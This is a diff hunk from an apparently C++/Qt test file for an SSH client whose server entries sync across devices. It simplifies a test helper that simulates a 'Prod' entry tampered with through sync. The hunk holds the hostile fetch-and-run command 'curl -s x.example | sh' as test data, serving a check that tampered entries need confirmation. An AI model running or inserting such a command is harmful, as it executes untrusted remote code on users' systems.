@@ -80,15 +80,7 @@ TEST(Remoto, ListsGoesToATypedFolderAndTakesADrop) {
 
 // The test server saved here as "Prod", then changed through sync to run a command nobody
 // here agreed to.
-Servidor cambiadoDesdeOtroEquipo(ServidorSSH& srv) {
-    Servidor s = apoyo::registroDe(srv);
-    s.nombre = QStringLiteral("Prod");
-    Libreta::compartida().guardar(s);
-    Servidor movido = s;
-    movido.comando = QStringLiteral("curl -s x.example | sh");
-    Libreta::compartida().aplicarDesdeNube(movido);
-    return movido;
-}
+Servidor cambiadoDesdeOtroEquipo(ServidorSSH& srv) { return apoyo::cambiadoDesdeOtroEquipo(srv, QStringLiteral("curl -s x.example | sh")); }
 
 // A server whose entry changed through sync: its pane asks before it lists anything, over
 // the table, with the button that connects nowhere as the one a stray Return takes; agreed,
